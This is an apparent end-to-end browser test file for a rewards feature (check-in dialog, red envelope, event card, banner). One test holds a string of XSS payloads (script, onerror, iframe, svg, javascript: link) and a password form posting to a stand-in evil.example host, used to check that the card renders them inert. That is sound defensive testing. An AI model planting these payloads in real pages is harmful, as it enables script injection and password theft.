import { afterAll, beforeAll, expect, test } from 'vitest';
import {
  type AppSession,
  agreeToConsent,
  openApp,
  screenshotPath,
  callHandle,
  animationsSettled,
} from '../support/browser';
import { seriousViolations } from '../support/axe';

let session: AppSession;

const call = <T>(fn: string, ...args: unknown[]) => callHandle<T>(session.page, 'klvRewards', fn, ...args);

beforeAll(async () => {
  session = await openApp({ seedDemo: true });
  await session.page.goto(`${session.baseUrl}/e2e/pages/rewards_kit.html`);
  await session.page.waitForFunction(() => (window as any).klvRewards !== undefined);
  // the consent notice of a fresh profile first, then the guest token, then the sign-in
  const token = session.page.waitForResponse((r) => r.url().includes('/ap/login/anonymous'));
  await agreeToConsent(session.page);
  await token;
  expect(await call<boolean>('signIn')).toBe(true);
});
afterAll(async () => {
  await session?.close();
});

async function closeTop() {
  const depth = await call<number>('depth');
  await session.page.keyboard.press('Escape');
  await expect.poll(() => call<number>('depth'), { timeout: 5000 }).toBe(depth - 1);
  await animationsSettled(session.page);
}

test.each(['light', 'dark'] as const)('checking in through the service shows the day strip (%s)', async (look) => {
  const { page } = session;
  await page.emulateMedia({ colorScheme: look });
  const sign = await call<{ first: boolean; total: number }>('checkIn');
  // the first check-in of the day counts; the second says it is done already
  expect(sign).toMatchObject({ total: 1, first: look === 'light' });
  const dialog = page.getByTestId('clock-in-dialog');
  await dialog.waitFor({ state: 'visible' });
  expect(await page.getByTestId('clock-in-title').textContent()).toBe(look === 'light' ? '签到成功' : '今日已签到');
  expect(await page.getByTestId('clock-in-strip').locator('li[data-done="true"]').count()).toBe(1);
  // the day's award is points, on the points balance
  expect(await page.getByTestId('clock-in-award-label').allTextContents()).toEqual(['积分']);
  await animationsSettled(page);
  await page.screenshot({ path: screenshotPath(`rewards-check-in-${look}`) });
  expect(await seriousViolations(session.page)).toEqual([]);
  await closeTop();
});

test('a red envelope opens on the service and shows its storage award with its unit', async () => {
  const { page } = session;
  await page.emulateMedia({ colorScheme: 'light' });
  const used = await call<{ award: { award_type: string; award_val: string } }>('openEnvelope');
  expect(used.award).toMatchObject({ award_type: 'storage', award_val: String(10 * 1024 ** 3) });
  await page.getByTestId('red-envelope-opened').waitFor({ state: 'visible' });
  expect(await page.getByTestId('red-envelope-award').textContent()).toBe('10.00 GB');
  await animationsSettled(page);
  await page.screenshot({ path: screenshotPath('rewards-red-envelope') });
  expect(await seriousViolations(session.page)).toEqual([]);
  await page.getByTestId('red-envelope-more').click();
  await expect.poll(() => page.evaluate(() => (window as any).klvRewardsLog)).toContain('more');
  await expect.poll(() => call<number>('depth'), { timeout: 5000 }).toBe(1);
});

const HOSTILE = `
  <p style="color:#b00020">双十一狂欢<font color="#1b5e20">，全场五折</font></p>
  <img src="/missing.png" onerror="window.pwned = 'onerror'">
  <script>window.pwned = 'script'</script>
  <iframe srcdoc="<script>parent.pwned = 'frame'</script>"></iframe>
  <svg><script>window.pwned = 'svg'</script></svg>
  <form action="https://evil.example/steal"><input name="password"><button>提交</button></form>
  <p><a id="evlink" href="javascript:window.pwned = 'link'">立即参与</a></p>
  <p><a id="away" href="https://evil.example/away">活动详情</a></p>
`;

test.each(['light', 'dark'] as const)(
  'the event card keeps hostile HTML inert; its links do nothing (%s)',
  async (look) => {
    const { page } = session;
    await page.emulateMedia({ colorScheme: look });
    await call('event', HOSTILE);
    const card = page.getByTestId('event-card');
    await card.waitFor({ state: 'visible' });
    await page.waitForTimeout(400);
    expect(await page.evaluate(() => (window as any).pwned)).toBeUndefined();
    expect(await card.locator('script, iframe, form, input, svg, [onerror]').count()).toBe(0);
    expect(await card.evaluate((el) => [el.getBoundingClientRect().width, el.getBoundingClientRect().height])).toEqual([
      300, 390,
    ]);
    const url = page.url();
    const taps = () =>
      page.evaluate(() => (window as any).klvRewardsLog.filter((e: unknown) => e === 'event tapped').length);
    const before = await taps();
    await page.locator('#evlink').click();
    await page.locator('#away').click();
    await page.waitForTimeout(200);
    expect([await page.evaluate(() => (window as any).pwned), page.url()]).toEqual([undefined, url]);
    expect(await taps()).toBe(before);
    await page.screenshot({ path: screenshotPath(`rewards-event-card-${look}`) });
    expect(await seriousViolations(session.page)).toEqual([]);
    await card.locator('p').first().click();
    await expect.poll(taps).toBe(before + 1);
    await closeTop();
  },
);

test("the service's notice shows its served banner once a day; a tap opens the activity page", async () => {
  const { page } = session;
  await page.emulateMedia({ colorScheme: 'light' });
  expect(await call<boolean>('notice')).toBe(true);
  const banner = page.getByTestId('event-banner');
  await banner.waitFor({ state: 'visible' });
  await expect.poll(() => banner.getAttribute('data-picture-state')).toBe('shown');
  await page.screenshot({ path: screenshotPath('rewards-event-banner') });
  expect(await seriousViolations(session.page)).toEqual([]);
  await banner.click();
  await page.locator('iframe').first().waitFor({ state: 'attached' });
  expect(await page.locator('iframe').first().getAttribute('src')).toContain('/ag/activity/demo');
  // the same service day: not again
  expect(await call<boolean>('notice')).toBe(false);
});
